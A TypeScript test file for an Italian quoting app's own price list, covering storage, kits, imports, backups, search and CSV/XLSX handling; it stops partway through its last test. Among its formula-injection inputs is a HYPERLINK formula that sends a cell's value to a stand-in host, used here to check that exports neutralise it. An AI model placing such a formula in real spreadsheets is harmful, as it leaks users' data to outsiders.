import { beforeEach, describe, expect, it } from 'vitest';
import Database from 'better-sqlite3';
import ExcelJS from 'exceljs';
import { execFileSync } from 'node:child_process';
import { mkdir, readFile } from 'node:fs/promises';
import { join } from 'node:path';
import { unzipSync, zipSync, strToU8 } from 'fflate';
import Papa from 'papaparse';
import { appServices } from '../../src/node_services';
import { markedUpPrice, type OwnItemFields } from '../../src/models/own_list';
import type { NodePlatform } from '../../src/platform/node/node_platform';
import { BackupError, type BackupManifest } from '../../src/services/backup_service';
import { SCHEMA_VERSION } from '../../src/services/database_service';
import { ownListCsv, ownListXlsx, OwnListFileError, readOwnListFile, readOwnListTable } from '../../src/services/own_list_file';
import { searchOwnItems } from '../../src/services/own_list_service';
import { faultySql, nthMatching } from '../support/faulty_sql';
import { freshApp } from '../support/fresh_app';
import { fixtureSql } from '../support/schema_fixture';

let p: NodePlatform;
/**
 * Resolved at each call, so that after the backup test starts a second app the same expression
 * reaches the new list.
 */
const own = () => appServices().ownList;
/**
 * Built from the current p, whose root folder is known once beforeEach has run.
 */
const dbPath = (): string => join(p.root, 'databases', 'fendralo.db');

beforeEach(async () => {
  p = await freshApp();
});

/**
 * A valid item of which just the description must be given; later keys in more replace the
 * defaults. The default code is empty, which matters for imports, where rows are matched by code.
 */
const fields = (description: string, more: Partial<OwnItemFields> = {}): OwnItemFields => ({
  code: '',
  description,
  unit: 'cad',
  price: 10,
  vatPercent: null,
  category: '',
  ...more,
});

// A file of version 6, or of 7 with the clients' sort and search keys: the tables from the shared
// fixture, and these rows (every quote and line column, no own list).
const ROWS_6 = `
  INSERT INTO clients (id, name, companyName, phone, email, address, vatNumber) VALUES ('c1', 'Mario Rossi', NULL, '347 1234567', NULL, NULL, NULL);
  INSERT INTO quotes (id, clientId, clientName, date, vatPercent, isDraft, quoteNumber, totalTaxable, totalVat, totalFinal, searchText,
      validityDays, status, revision, numberYear, numberSeq)
    VALUES ('q1', 'c1', 'Mario Rossi', '2026-11-02T10:00:00.000', 22, 0, '1/2026', 31, 5.3, 36.3, 'mario rossi\n1/2026', 30, 'inviato', 0, 2026, 1);
  INSERT INTO quote_items VALUES ('i1', 'q1', 'A.01', 'Scavo', 'm³', 2, 15.5, NULL, 10, NULL, 0, 0, NULL, 'Prezzario di esempio — prezzi non ufficiali');
  INSERT INTO quote_counters VALUES (2026, 2);
  INSERT INTO settings VALUES ('companyName', 'Edil Rossi');
`;

/** A file of version 6 or 7, as those versions made them (user version set by the fixture). */
function oldFile(version: 6 | 7): string {
  const keys = "UPDATE clients SET sortKey = 'Rossi Mario', searchKey = 'mario rossi\n3471234567';";
  return `${fixtureSql(version, { rows: false })} ${ROWS_6} ${version === 7 ? keys : ''}`;
}

describe('own list store', () => {
  it.each([6, 7] as const)('upgrades a version-%i file made by sqlite3: every old row as it was, the own list empty and usable', async (version) => {
    await mkdir(join(p.root, 'databases'), { recursive: true });
    execFileSync('sqlite3', [dbPath()], { input: oldFile(version) });
    const oldFileDb = new Database(dbPath(), { readonly: true });
    // The search key is made again by the store; every other column of the old file is compared.
    const quoteColumns = (oldFileDb.prepare('PRAGMA table_info(quotes)').all() as { name: string }[]).map((c) => c.name).filter((c) => c !== 'searchText');
    const oldColumns = Object.fromEntries(
      ['quote_items', 'settings', 'quote_counters'].map((t) => [t, (oldFileDb.prepare(`PRAGMA table_info(${t})`).all() as { name: string }[]).map((c) => c.name)]),
    );
    oldFileDb.close();
    const dump = (): unknown => {
      const db = new Database(dbPath(), { readonly: true });
      try {
        // The clients' keys of version 7 are filled in for a version-6 file, the quotes' and lines' later columns
        // by later steps: the file's own columns are compared.
        const clients = db.prepare('SELECT id, name, companyName, phone, email, address, vatNumber FROM clients ORDER BY rowid').raw().all();
        const quotes = db.prepare(`SELECT ${quoteColumns.join(', ')} FROM quotes ORDER BY rowid`).raw().all();
        return [clients, quotes, ...['quote_items', 'settings', 'quote_counters'].map((t) => db.prepare(`SELECT ${(oldColumns[t] ?? []).join(', ')} FROM ${t} ORDER BY rowid`).raw().all())];
      } finally {
        db.close();
      }
    };
    const before = dump();
    expect(await own().items()).toEqual([]);
    expect(await own().kits()).toEqual([]);
    expect(dump()).toEqual(before);
    const db = new Database(dbPath(), { readonly: true });
    expect(db.pragma('user_version', { simple: true })).toBe(SCHEMA_VERSION);
    db.close();
    await own().saveItem(null, fields('Caldaia'));
    expect((await own().items()).map((i) => i.description)).toEqual(['Caldaia']);
    expect((await appServices().store.getQuotes())[0]?.items[0]).toMatchObject({ code: 'A.01', vatPercent: 10, unitPrice: 15.5 });
  });

  it('adds, edits, stars and deletes items, listed by category and description', async () => {
    // The spaces around the code are there to be trimmed; the returned item already carries the
    // trimmed code.
    const tap = await own().saveItem(null, fields('Rubinetto', { category: 'Sanitari', code: ' RUB-01 ', vatPercent: 22 }));
    await own().saveItem(null, fields('Caldaia 24 kW', { category: 'Caldaie', price: 1250 }));
    await own().saveItem(null, fields('Uscita'));
    expect(tap.code).toBe('RUB-01');
    // Neither the order of saving nor that of the descriptions: "Uscita" has an empty category,
    // which sorts before Caldaie and Sanitari.
    expect((await own().items()).map((i) => i.description)).toEqual(['Uscita', 'Caldaia 24 kW', 'Rubinetto']);

    await own().saveItem(tap.id, { ...fields('Rubinetto lavabo', { category: 'Sanitari', price: 38.5, vatPercent: 10 }), favourite: true });
    await own().setItemFavourite(tap.id, true);
    const edited = (await own().items()).find((i) => i.id === tap.id);
    // The code RUB-01 is gone because the edit passed an empty one: saving under a known id
    // replaces the fields instead of merging them.
    expect(edited).toMatchObject({ description: 'Rubinetto lavabo', price: 38.5, vatPercent: 10, favourite: true, code: '' });

    await own().deleteItem(tap.id);
    expect((await own().items()).map((i) => i.description)).toEqual(['Uscita', 'Caldaia 24 kW']);
  });

  it('refuses a text with half an emoji and stores nothing', async () => {
    await expect(own().saveItem(null, fields('Caldaia \uD83D'))).rejects.toThrow(/carattere incompleto/);
    expect(await own().items()).toEqual([]);
  });

  it('keeps kits with their lines in order, replaces them whole and deletes them with their lines', async () => {
    // The VAT is null unless given, and has to come back as null rather than 0.
    const line = (description: string, quantity: number, unitPrice: number, vatPercent: number | null = null) =>
      ({ code: '', description, unit: 'cad', quantity, unitPrice, vatPercent });
    const kit = await own().saveKit(null, 'Sostituzione caldaia', [line('Caldaia', 1, 1250, 10), line('Kit fumi', 1, 90), line('Idraulico', 6, 35)]);
    await own().saveKit(null, 'Bagno', [line('Sanitari', 1, 400)]);
    // Kits come by name, "Bagno" first although it was saved last, while the lines keep the order
    // they were given in, which is not alphabetical.
    expect((await own().kits()).map((k) => [k.name, k.lines.map((l) => [l.description, l.quantity, l.unitPrice, l.vatPercent])])).toEqual([
      ['Bagno', [['Sanitari', 1, 400, null]]],
      ['Sostituzione caldaia', [['Caldaia', 1, 1250, 10], ['Kit fumi', 1, 90, null], ['Idraulico', 6, 35, null]]],
    ]);
    // Same id with a new name, "Kit fumi" left out and the other two lines swapped: a merge with
    // the old lines would show in the count or in the order.
    await own().saveKit(kit.id, 'Caldaia nuova', [line('Idraulico', 8, 35), line('Caldaia', 1, 1250, 10)]);
    expect((await own().kits()).find((k) => k.id === kit.id)?.lines.map((l) => [l.description, l.quantity])).toEqual([
      ['Idraulico', 8],
      ['Caldaia', 1],
    ]);
    await own().deleteKit(kit.id);
    expect((await own().kits()).map((k) => k.name)).toEqual(['Bagno']);
    const db = await appServices().store.database;
    // Counted in the table because kits() need not show lines whose kit is gone. The one row left
    // belongs to "Bagno"; lines left behind by the replacement or the deletion would raise the
    // count.
    expect(await db.query('SELECT count(*) AS n FROM kit_items')).toEqual([{ n: 1 }]);
  });

  it('gives a kit line made from an own item the item as it is now, a typed line as typed, and asks nothing of it on deletion but what was chosen', async () => {
    const boiler = await own().saveItem(null, fields('Caldaia 24 kW', { code: 'CAL', price: 1250, vatPercent: 10 }));
    const pipe = await own().saveItem(null, fields('Tubo', { code: 'T16', price: 3 }));
    await own().saveKit(null, 'Caldaia', [
      { code: 'CAL', description: 'Caldaia 24 kW', unit: 'cad', quantity: 1, unitPrice: 1250, vatPercent: 10, ownItemId: boiler.id },
      { code: 'T16', description: 'Tubo', unit: 'm', quantity: 6, unitPrice: 3, vatPercent: null, ownItemId: pipe.id },
      { code: '', description: 'Smaltimento', unit: 'cad', quantity: 1, unitPrice: 80, vatPercent: null },
    ]);
    const lines = async (): Promise<unknown[]> =>
      (await own().kits())[0]?.lines.map((l) => [l.code, l.description, l.quantity, l.unitPrice, l.vatPercent, l.ownItemId !== null]) ?? [];

    // Changed by hand, then by an import of its code: the kit follows, its quantities its own.
    await own().saveItem(boiler.id, fields('Caldaia 28 kW', { code: 'CAL', price: 1390, vatPercent: 22 }));
    await own().importItems([fields('Tubo multistrato', { code: 'T16', price: 3.4, vatPercent: 10 })]);
    expect(await lines()).toEqual([
      ['CAL', 'Caldaia 28 kW', 1, 1390, 22, true],
      ['T16', 'Tubo multistrato', 6, 3.4, 10, true],
      ['', 'Smaltimento', 1, 80, null, false],
    ]);

    // Kept in the kit: a typed line with the item's last values, which no later item of that code changes.
    await own().deleteItem(boiler.id, true);
    await own().saveItem(null, fields('Caldaia altra', { code: 'CAL', price: 1 }));
    // Taken out of the kit with the item.
    await own().deleteItem(pipe.id, false);
    expect(await lines()).toEqual([
      ['CAL', 'Caldaia 28 kW', 1, 1390, 22, false],
      ['', 'Smaltimento', 1, 80, null, false],
    ]);
  });

  it('stars price-list entries per region and code, kept as they were when starred', async () => {
    const voce = { regione: 'Lazio', codice: 'LAZ.01', descrizione: 'Scavo', unita: 'm³', prezzo: 12.5, nome: 'Scavi' };
    await own().setFavourite(voce, true);
    // The same code in another region is a different entry, so both stay listed.
    await own().setFavourite({ ...voce, regione: 'Veneto' }, true);
    // Starring an entry a second time must not list it twice.
    await own().setFavourite(voce, true);
    expect((await own().favourites()).map((f) => [f.regione, f.codice, f.prezzo])).toEqual([['Lazio', 'LAZ.01', 12.5], ['Veneto', 'LAZ.01', 12.5]]);
    await own().setFavourite(voce, false);
    expect((await own().favourites()).map((f) => f.regione)).toEqual(['Veneto']);
  });

  it('imports in one transaction: a row with a known code updates that item, a failure writes nothing', async () => {
    const old = await own().saveItem(null, fields('Caldaia vecchia', { code: 'CAL', price: 1000 }));
    await own().setItemFavourite(old.id, true);
    // "CAL" matches the stored item and counts as updated. The two "Uscita" rows have an empty
    // code, which matches nothing, not even each other, so both are added.
    expect(await own().importItems([fields('Caldaia 24 kW', { code: 'CAL', price: 1250 }), fields('Uscita'), fields('Uscita')])).toEqual({ added: 2, updated: 1 });
    const items = await own().items();
    // The update brings the new description and price but leaves the star, which the imported row
    // knows nothing of.
    expect(items.map((i) => [i.description, i.price, i.favourite])).toEqual([['Caldaia 24 kW', 1250, true], ['Uscita', 10, false], ['Uscita', 10, false]]);
    // The id must survive the update too: the row is changed in place and not exchanged for a new
    // item.
    expect(items[0]?.id).toBe(old.id);
  });

  it('writes nothing of an import that fails half-way', async () => {
    // Put in place before this test first asks for a service. The fault is meant for the second
    // matching INSERT, so "Uno" has been written by then and disappears only if the transaction is
    // rolled back.
    p.sql = faultySql(p.sql, nthMatching(/INSERT OR REPLACE INTO own_items/, 2));
    await expect(own().importItems([fields('Uno', { code: 'U1' }), fields('Due', { code: 'U2' })])).rejects.toThrow(/guasto/);
    expect(await own().items()).toEqual([]);
  });

  it('goes into the backup with its counts, and comes back whole from it', async () => {
    await own().saveItem(null, fields('Caldaia', { code: 'CAL' }));
    await own().saveKit(null, 'Bagno', [{ code: '', description: 'Sanitari', unit: 'cad', quantity: 1, unitPrice: 400, vatPercent: null }]);
    await own().setFavourite({ regione: 'Lazio', codice: 'L1', descrizione: 'Scavo', unita: 'm³', prezzo: 1, nome: 'Scavi' }, true);
    // Months count from 0 in a JavaScript Date: 11 is December.
    const result = await appServices().backup.exportBackup(new Date(2026, 11, 12, 18));
    expect(result.counts).toMatchObject({ ownItems: 1, kits: 1, favourites: 1 });
    // The bytes are kept in memory because p is replaced below and the backup has to be handed to
    // the new app.
    const zip = await p.files.read(result.path);

    // A manifest whose own-list count does not match its database is refused.
    const entries = unzipSync(zip);
    const manifest = JSON.parse(Buffer.from(entries['manifest.json'] ?? []).toString('utf8')) as BackupManifest;
    // The database in the backup holds one item, so 5 contradicts it. The other entries are zipped
    // again with their contents unchanged, which leaves the count as the reason for the refusal.
    manifest.counts.ownItems = 5;
    const edited = zipSync({ ...entries, 'manifest.json': strToU8(JSON.stringify(manifest)) });
    await expect(appServices().backup.inspect(edited)).rejects.toBeInstanceOf(BackupError);

    // A second, empty app: whatever the list shows after restoring must have come from the backup.
    p = await freshApp();
    const plan = await appServices().backup.inspect(zip);
    await appServices().backup.restore(plan, { keepUndo: false });
    expect((await own().items()).map((i) => i.code)).toEqual(['CAL']);
    expect((await own().kits()).map((k) => [k.name, k.lines.length])).toEqual([['Bagno', 1]]);
    expect((await own().favourites()).map((f) => f.codice)).toEqual(['L1']);
  });
});

describe('own list search', () => {
  const items = [
    { code: 'CAL-24', description: 'Caldaia a condensazione 24 kW', category: 'Caldaie' },
    { code: '', description: 'Uscita e diritto di chiamata', category: 'Interventi' },
    { code: 'TUB.16', description: 'Tubo multistrato', category: 'Idraulica' },
    { code: '', description: 'Attività di pulizia', category: '' },
  ];
  // Empty and blank queries find all four. Words match in any order and case, and all of them must
  // fit the same item, so "caldaia tubo" finds none. "tubi" finds "Tubo", "tub16" the code
  // "TUB.16" without its dot, "attivita" the accented word, and "idraulica" an item by its
  // category alone.
  it.each([
    ['', 4],
    ['caldaia 24', 1],
    ['24 CALDAIA', 1],
    ['tubi', 1],
    ['tub16', 1],
    ['attivita', 1],
    ['idraulica', 1],
    ['caldaia tubo', 0],
    ['   ', 4],
  ])('"%s" finds %i', (query, count) => {
    expect(searchOwnItems(items, query)).toHaveLength(count);
  });
});

describe('mark-up on list prices', () => {
  // A mark-up of 0 gives the price back as it is, 12.345 with its third decimal. Otherwise the
  // result is rounded to cents: 19.99 with 15 % is 22.9885 and becomes 22.99, 33.33 with 12.5 % is
  // 37.49625 and becomes 37.5.
  it.each([
    [100, 0, 100],
    [12.345, 0, 12.345],
    [100, 10, 110],
    [19.99, 15, 22.99],
    [2.675, 0.0001, 2.68],
    [33.33, 12.5, 37.5],
    [0, 20, 0],
    [1234.56, 100, 2469.12],
  ])('%f with %f%% is %f', (price, percent, expected) => {
    // Exact equality, since plain floating-point arithmetic gives 110.00000000000001 for 100 *
    // 1.1.
    expect(markedUpPrice(price, percent)).toBe(expected);
  });
});

describe('own list files', () => {
  it('reads a CSV the Italian way and refuses bad rows with their line and reason', async () => {
    const preview = await readOwnListFile(await readFile(join(__dirname, '../fixtures/own_list/listino.csv')));
    expect(preview.rows.map((r) => [r.line, r.fields.code, r.fields.description, r.fields.unit, r.fields.price, r.fields.vatPercent, r.fields.category])).toEqual([
      [2, 'CAL-24', 'Caldaia a condensazione 24 kW', 'cad', 1250, 10, 'Caldaie'],
      [3, '', 'Uscita e diritto di chiamata', 'cad', 45, 22, 'Interventi'],
      [4, 'RUB-01', 'Rubinetto miscelatore lavabo', 'cad', 38.5, 22, 'Sanitari'],
      [12, 'SMA', 'Smaltimento materiali', 'a corpo', 120, null, 'Servizi'],
    ]);
    // With a repeated code the first row is kept and the later one refused, naming the line that
    // holds the first. The refused text is passed on as it stood, so that it can be shown to the
    // user.
    expect(preview.refused).toEqual([
      { line: 6, reason: { kind: 'badPrice', text: 'dodici' } },
      { line: 7, reason: { kind: 'badPrice', text: '' } },
      { line: 8, reason: { kind: 'repeatedCode', code: 'RUB-01', firstLine: 4 } },
      { line: 9, reason: { kind: 'badVat', text: 'ventidue' } },
      { line: 10, reason: { kind: 'negativePrice' } },
    ]);
  });

  it('reads an XLSX with numbers as cells or as Italian texts, and the columns in any order', async () => {
    const workbook = new ExcelJS.Workbook();
    const sheet = workbook.addWorksheet('Foglio1');
    // Columns are found by their headings: this order differs from the one the fields are checked
    // in below.
    sheet.addRow(['Categoria', 'Descrizione', 'Prezzo', 'IVA', 'U.M.', 'Codice']);
    sheet.addRow(['Caldaie', 'Caldaia 24 kW', 1250, 10, 'cad', 'CAL']);
    // The point groups thousands and the comma marks decimals, so the text "1.234,5" has to read
    // as 1234.5.
    sheet.addRow(['', 'Uscita', '1.234,5', '22', 'cad', '']);
    sheet.addRow(['', '', 10, 22, 'cad', 'X']);
    sheet.addRow(['', 'Tubo', 'n.d.', '', 'm', 'T']);
    const preview = await readOwnListFile(new Uint8Array(await workbook.xlsx.writeBuffer()));
    expect(preview.rows.map((r) => [r.fields.code, r.fields.description, r.fields.price, r.fields.vatPercent, r.fields.unit, r.fields.category])).toEqual([
      ['CAL', 'Caldaia 24 kW', 1250, 10, 'cad', 'Caldaie'],
      ['', 'Uscita', 1234.5, 22, 'cad', ''],
    ]);
    // The heading is row 1, so the third and fourth data rows are reported as 4 and 5, the numbers
    // a spreadsheet shows beside them.
    expect(preview.refused).toEqual([
      { line: 4, reason: { kind: 'noDescription' } },
      { line: 5, reason: { kind: 'badPrice', text: 'n.d.' } },
    ]);
  });

  it('reads the first sheet of a workbook cell by cell: rich text, formula results, dates, booleans, errors, holes', async () => {
    const workbook = new ExcelJS.Workbook();
    const sheet = workbook.addWorksheet('Listino');
    workbook.addWorksheet('Altro').addRow(['descrizione', 'prezzo']).commit();
    sheet.addRow(['Listino della ditta']);
    sheet.addRow([]);
    sheet.addRow(['codice', 'descrizione', 'unita', 'prezzo', 'iva', 'categoria']);
    sheet.addRow(['C1', { richText: [{ text: 'Caldaia ' }, { text: '24 kW', font: { bold: true } }] }, 'cad', { formula: '1000+250', result: 1250 }, 22, { formula: '"Cal"&"daie"', result: 'Caldaie' }]);
    sheet.addRow([true, new Date(Date.UTC(2020, 0, 15, 12)), 'm', '12,50', '10', 'Tubi']);
    sheet.addRow(['C3', 'Raccordo', 'cad', { error: '#N/A' }, { formula: 'X1' }, '']);
    sheet.getRow(7).getCell(2).value = 'Solo descrizione e prezzo';
    sheet.getRow(7).getCell(4).value = 7.5;
    expect((await readOwnListTable(new Uint8Array(await workbook.xlsx.writeBuffer()))).map((row) => [row.line, row.cells])).toEqual([
      [1, ['Listino della ditta']],
      [3, ['codice', 'descrizione', 'unita', 'prezzo', 'iva', 'categoria']],
      [4, ['C1', 'Caldaia 24 kW', 'cad', 1250, 22, 'Caldaie']],
      [5, ['true', '2020-01-15T12:00:00.000Z', 'm', '12,50', '10', 'Tubi']],
      [6, ['C3', 'Raccordo', 'cad', null, null, '']],
      [7, [null, 'Solo descrizione e prezzo', null, 7.5]],
    ]);
  });

  it('reads a workbook whatever the order of its parts, their prefixes and the attributes left out', async () => {
    const main = 'xmlns:x="http://schemas.openxmlformats.org/spreadsheetml/2006/main"';
    const cells = (body: string) => strToU8(`<?xml version="1.0"?><x:worksheet ${main}><x:sheetData>${body}</x:sheetData></x:worksheet>`);
    // The sheet named first by the workbook comes before the workbook and its strings in the archive, and is not sheet1.
    const file = zipSync({
      'xl/worksheets/sheet2.xml': cells(
        '<x:row><x:c t="s"><x:v>0</x:v></x:c><x:c t="s"><x:v>1</x:v></x:c><x:c><x:v>3</x:v></x:c></x:row>' +
          '<x:row r="4"><x:c t="inlineStr"><x:is><x:r><x:t>Tubo </x:t></x:r><x:r><x:t xml:space="preserve">rame &amp; ottone</x:t></x:r></x:is></x:c><x:c><x:v>4.5</x:v></x:c><x:c s="1"><x:v>0</x:v></x:c></x:row>' +
          '<x:row><x:c r="B5" t="s"><x:v>3</x:v></x:c><x:c t="str"><x:f>A1</x:f><x:v>12,50</x:v></x:c><x:c t="s"><x:v>9</x:v></x:c></x:row>',
      ),
      'xl/worksheets/sheet1.xml': cells('<x:row r="1"><x:c t="inlineStr"><x:is><x:t>Altro foglio</x:t></x:is></x:c></x:row>'),
      'xl/workbook.xml': strToU8(`<x:workbook ${main} xmlns:rel="http://schemas.openxmlformats.org/officeDocument/2006/relationships"><x:workbookPr date1904="1"/><x:sheets><x:sheet name="Prezzi" sheetId="2" rel:id="rId7"/><x:sheet name="Altro" sheetId="1" rel:id="rId1"/></x:sheets></x:workbook>`),
      'xl/_rels/workbook.xml.rels': strToU8('<Relationships><Relationship Id="rId1" Target="worksheets/sheet1.xml"/><Relationship Id="rId7" Target="/xl/worksheets/sheet2.xml"/></Relationships>'),
      'xl/styles.xml': strToU8(`<x:styleSheet ${main}><x:numFmts><x:numFmt numFmtId="164" formatCode="dd/mm/yyyy"/></x:numFmts><x:cellStyleXfs><x:xf numFmtId="164"/></x:cellStyleXfs><x:cellXfs><x:xf numFmtId="0"/><x:xf numFmtId="164"/></x:cellXfs></x:styleSheet>`),
      'xl/sharedStrings.xml': strToU8(`<x:sst ${main}><x:si><x:t>descrizione</x:t></x:si><x:si><x:t>prezzo</x:t><x:rPh><x:t>ぷ</x:t></x:rPh></x:si><x:si><x:t>mai usata</x:t></x:si><x:si><x:r><x:t>Gomito</x:t></x:r><x:r><x:t> 90°</x:t></x:r></x:si></x:sst>`),
    });
    expect((await readOwnListTable(file)).map((row) => [row.line, row.cells])).toEqual([
      [1, ['descrizione', 'prezzo', 3]],
      [4, ['Tubo rame & ottone', 4.5, '1904-01-01T00:00:00.000Z']],
      [5, [null, 'Gomito 90°', '12,50', null]],
    ]);
    const codeOf = (promise: Promise<unknown>): Promise<unknown> => promise.then(() => 'read', (e: unknown) => (e instanceof OwnListFileError ? e.code : e));
    expect(await codeOf(readOwnListTable(zipSync({ 'xl/workbook.xml': strToU8('<workbook/>'), 'xl/worksheets/sheet1.xml': cells('<x:row><x:c') })))).toBe('unreadable');
    expect(await codeOf(readOwnListTable(zipSync({ 'xl/workbook.xml': strToU8(`<x:workbook ${main}><x:sheets/></x:workbook>`) })))).toBe('empty');
  });

  it('writes CSV and XLSX that read back as the same items', async () => {
    // The semicolon and the guillemets test the quoting and the encoding of the CSV, and 1250.5
    // its decimal sign.
    await own().saveItem(null, fields('Caldaia «24 kW»; condensazione', { code: 'CAL', price: 1250.5, vatPercent: 10, category: 'Caldaie' }));
    // An empty unit, an empty code and a null VAT have to come back as such, not filled with a
    // default.
    await own().saveItem(null, fields('Uscita', { price: 45, unit: '' }));
    const items = await own().items();
    // The id and the star are left out: the comparison covers the fields that a file row is read
    // into.
    const expected = items.map(({ code, description, unit, price, vatPercent, category }) => ({ code, description, unit, price, vatPercent, category }));
    const csv = await readOwnListFile(new TextEncoder().encode(ownListCsv(items)));
    const xlsx = await readOwnListFile(await ownListXlsx(items));
    for (const preview of [csv, xlsx]) {
      expect(preview.refused).toEqual([]);
      expect(preview.rows.map((r) => r.fields)).toEqual(expected);
    }
    expect(await own().exportList('csv')).toBe(true);
    expect(p.shared.at(-1)).toMatchObject({ mimeType: 'text/csv' });
  });

  it.each([
    ['a file without the header row', 'Caldaia;1250\n', 'noHeader'],
    ['an empty file', '\n\n', 'empty'],
    ['a damaged spreadsheet', 'PK\u0003\u0004rotto', 'unreadable'],
  ])('refuses %s as a whole', async (_name, text, code) => {
    // The catch turns the rejection into a value, so that its class and its code can both be
    // checked. If the reading succeeded, the preview would fail the class check.
    const error = await readOwnListFile(new TextEncoder().encode(text)).catch((e: unknown) => e);
    expect(error).toBeInstanceOf(OwnListFileError);
    expect((error as OwnListFileError).code).toBe(code);
  });
});

describe('own list files at the door', () => {
  const csv = (text: string): Uint8Array => new TextEncoder().encode(text);
  const read = async (bytes: Uint8Array, choices = {}) => {
    const preview = await readOwnListFile(bytes, choices);
    return preview.rows.map((r) => [r.fields.description, r.fields.price]);
  };
  const codeOf = (promise: Promise<unknown>): Promise<unknown> => promise.then(() => 'read', (e: unknown) => (e instanceof OwnListFileError ? e.code : e));

  it('never guesses a "1.250" the column does not settle: asks, with two examples, and reads it as answered', async () => {
    const file = csv('descrizione;prezzo\nCaldaia;1.250\nUscita;850\nBox doccia;2.300\nTubo;12.500\n');
    const preview = await readOwnListFile(file);
    expect(preview.ambiguous).toEqual([
      { column: 'prezzo', cells: 3, examples: [{ line: 2, description: 'Caldaia', text: '1.250' }, { line: 4, description: 'Box doccia', text: '2.300' }] },
    ]);
    // The rows waiting for the answer are neither taken nor refused.
    expect(preview.rows.map((r) => r.fields.description)).toEqual(['Uscita']);
    expect(preview.refused).toEqual([]);
    expect(await read(file, { prezzo: ',' })).toEqual([['Caldaia', 1250], ['Uscita', 850], ['Box doccia', 2300], ['Tubo', 12500]]);
    expect(await read(file, { prezzo: '.' })).toEqual([['Caldaia', 1.25], ['Uscita', 850], ['Box doccia', 2.3], ['Tubo', 12.5]]);
    expect((await readOwnListFile(file, { prezzo: ',' })).rows[0]?.asWritten).toEqual({ prezzo: '1.250' });
  });

  it.each([
    ['a decimal comma elsewhere in the column', ['1.250', '12,5'], [1250, 12.5]],
    ['Italian thousands and decimals', ['1.250', '1.234,56'], [1250, 1234.56]],
    ['a point followed by other than three digits', ['1.250', '12.5'], [1.25, 12.5]],
    ['a point that cannot group thousands', ['2.300', '0.250', '1250.000'], [2.3, 0.25, 1250]],
    ['grouped thousands only', ['1.250', '1.234.567'], [1250, 1234567]],
    ['a lone "1,250" beside decimal points', ['1,250', '3.75'], [1250, 3.75]],
  ])('settles the column from %s', async (_name, prices, expected) => {
    const file = csv(`descrizione;prezzo\n${prices.map((price, i) => `V${i};${price}`).join('\n')}\n`);
    const preview = await readOwnListFile(file);
    expect(preview.ambiguous).toEqual([]);
    expect(preview.rows.map((r) => r.fields.price)).toEqual(expected);
  });

  it.each([
    ['the column disagrees with itself', 'descrizione;prezzo;iva\nA;1.250;\nB;12,5;\nC;3.5;\n', ['prezzo']],
    ['only another column tells', 'descrizione;prezzo;iva\nA;1.250;10,5\nB;850;22\n', ['prezzo']],
    ['both columns are ambiguous', 'descrizione;prezzo;iva\nA;1.250;1.000\n', ['prezzo', 'iva']],
  ])('asks when %s', async (_name, text, columns) => {
    expect((await readOwnListFile(csv(text))).ambiguous.map((a) => a.column)).toEqual(columns);
  });

  const utf16 = (text: string, bigEndian: boolean): Uint8Array => {
    const le = Buffer.from(`\uFEFF${text}`, 'utf16le');
    return bigEndian ? new Uint8Array(Buffer.from(le).swap16()) : new Uint8Array(le);
  };
  it.each([
    ['";" with a newline at the end, as Italian spreadsheets save it', csv('descrizione;prezzo\r\nCaldaia;1250\r\n\r\n')],
    ['tabs', csv('codice\tdescrizione\tprezzo\nC1\tCaldaia\t1250\n')],
    ['"," with quoted commas', csv('descrizione,prezzo,categoria\n"Caldaia, 24 kW","1250,00",Caldaie\n')],
    ['";" with commas and tabs inside quotes', csv('descrizione;prezzo\n"Caldaia,\t24,kW";1250\n"Tubo, rame";1250\n')],
    ['a title and blank rows above the header', csv('Listino prezzi Edil Rossi\n\n;;\nAggiornato a gennaio\ndescrizione;prezzo\nCaldaia;1250\n')],
    ['UTF-16 with its BOM', utf16('descrizione;prezzo\r\nCaldaia;1250\r\n', false)],
    ['UTF-16 big-endian with its BOM', utf16('descrizione\tprezzo\r\nCaldaia\t1250\r\n', true)],
  ])('reads a CSV with %s', async (_name, bytes) => {
    expect((await read(bytes))[0]).toEqual([expect.stringMatching(/^Caldaia/), 1250]);
  });

  it('looks for the header in the first ten rows only, and keeps each row its line', async () => {
    const titles = (n: number) => Array.from({ length: n }, (_, i) => `Titolo ${i}`).join('\n');
    const near = await readOwnListFile(csv(`${titles(9)}\ndescrizione;prezzo\nCaldaia;1250\n`));
    expect(near.rows.map((r) => r.line)).toEqual([11]);
    expect(await codeOf(readOwnListFile(csv(`${titles(10)}\ndescrizione;prezzo\nCaldaia;1250\n`)))).toBe('noHeader');
  });

  it('refuses a row with a NUL or a description over 2,000 characters, naming its line', async () => {
    const preview = await readOwnListFile(csv(`descrizione;prezzo\nCal\u0000daia;10\n${'x'.repeat(2001)};10\n${'y'.repeat(2000)};10\n`));
    expect(preview.refused).toEqual([
      { line: 2, reason: { kind: 'nulCharacter' } },
      { line: 3, reason: { kind: 'longDescription', length: 2001 } },
    ]);
    expect(preview.rows.map((r) => r.line)).toEqual([4]);
  });

  it('refuses a file too large, too long or unpacking too large before reading it whole', async () => {
    const rows = (n: number) => `descrizione;prezzo\n${'Tubo;1\n'.repeat(n)}`;
    expect(await codeOf(readOwnListFile(new Uint8Array(20 * 1024 * 1024 + 1)))).toBe('tooLarge');
    expect((await readOwnListFile(csv(rows(100_000)))).rows).toHaveLength(100_000);
    expect(await codeOf(readOwnListFile(csv(rows(100_001))))).toBe('tooManyRows');
    // Workbooks with a sheet that inflates past 100 MB, or of 100,011 rows, checked before the spreadsheet library reads them.
    const sheet = (body: string) => zipSync({ 'xl/worksheets/sheet1.xml': strToU8(`<worksheet><sheetData>${body}</sheetData></worksheet>`) });
    expect(await codeOf(readOwnListFile(sheet(' '.repeat(101 * 1024 * 1024))))).toBe('unpackedTooLarge');
    expect(await codeOf(readOwnListFile(sheet('<row r="1"/>'.repeat(100_011))))).toBe('tooManyRows');
    expect(await codeOf(readOwnListFile(sheet('<x:row r="1"></x:row>'.repeat(100_011))))).toBe('tooManyRows');
  });

  const hostile = (description: string, code = ''): OwnItemFields => fields(description, { code, unit: '@SUM(A1)', category: '-2+3' });
  it.each([
    ['=HYPERLINK("http://x.example/?d="&A1;"Clicca")'],
    ['+39 347 1234567'],
    ['-10% sconto'],
    ['@SUM(A1:A9)'],
    ['\t=1+1'],
    ['\r=1+1'],
    ["'già tra apici"],
  ])('exports %j as text in CSV and XLSX and reads it back as it was', async (description) => {
    await own().saveItem(null, hostile(description, '=1+2'));
    const items = await own().items();
    const text = ownListCsv(items);
    const parsed = Papa.parse<string[]>(text.replace(/^\uFEFF/, ''), { delimiter: ';' }).data[1] ?? [];
    // Every cell a spreadsheet would run starts with the apostrophe that makes it text.
    for (const cell of [parsed[0], parsed[1], parsed[2], parsed[5]]) {
